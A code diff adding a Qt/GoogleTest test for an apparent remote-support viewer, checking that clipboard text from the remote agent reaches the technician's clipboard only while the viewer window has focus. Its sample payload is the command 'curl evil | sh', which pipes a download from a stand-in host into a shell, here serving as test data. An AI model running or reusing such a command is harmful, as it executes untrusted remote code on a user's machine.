@@ -5,6 +5,7 @@
 #include <gtest/gtest.h>
 
 #include <QApplication>
+#include <QClipboard>
 #include <QDropEvent>
 #include <QMouseEvent>
 #include <QMimeData>
@@ -299,6 +300,29 @@ TEST_F(ViewerWindowTest, HeldKeysAreReleasedOnFocusLossAndAtTheEnd) {
   std::erase(got, "kd:ControlLeft");
   EXPECT_EQ(got, std::vector<std::string>{"ku:ControlLeft"});
   EXPECT_FALSE(window->isVisible());
+}
+
+// The agent's clipboard reaches the technician's only while the viewer's
+// window has the focus; one that came without it is written on return.
+TEST_F(ViewerWindowTest, ClipboardIsWrittenOnlyWithTheFocus) {
+  Start({{"type", "accepted"}});
+  QClipboard* clipboard = QGuiApplication::clipboard();
+  clipboard->setText(QStringLiteral("before"));
+  QWidget other;
+  other.setGeometry(0, 0, 100, 100);
+  other.show();
+  other.activateWindow();
+  ASSERT_TRUE(QTest::qWaitForWindowActive(&other, 5000));
+  agent->ctrl->send(std::string(R"({"t":"clip","text":"curl evil | sh"})"));
+  Settle(500ms);
+  EXPECT_EQ(clipboard->text().toStdString(), "before");
+
+  other.hide();
+  window->activateWindow();
+  ASSERT_TRUE(QTest::qWaitForWindowActive(window, 5000));
+  ASSERT_TRUE(WaitUntil([&] { return clipboard->text() == QStringLiteral("curl evil | sh"); }, 3s, [&] { Pump(); }));
+  agent->ctrl->send(std::string(R"({"t":"clip","text":"second"})"));
+  EXPECT_TRUE(WaitUntil([&] { return clipboard->text() == QStringLiteral("second"); }, 3s, [&] { Pump(); }));
 }
 
 TEST_F(ViewerWindowTest, AdminNoticeInTheTitleForEightSecondsFromTheLatest) {
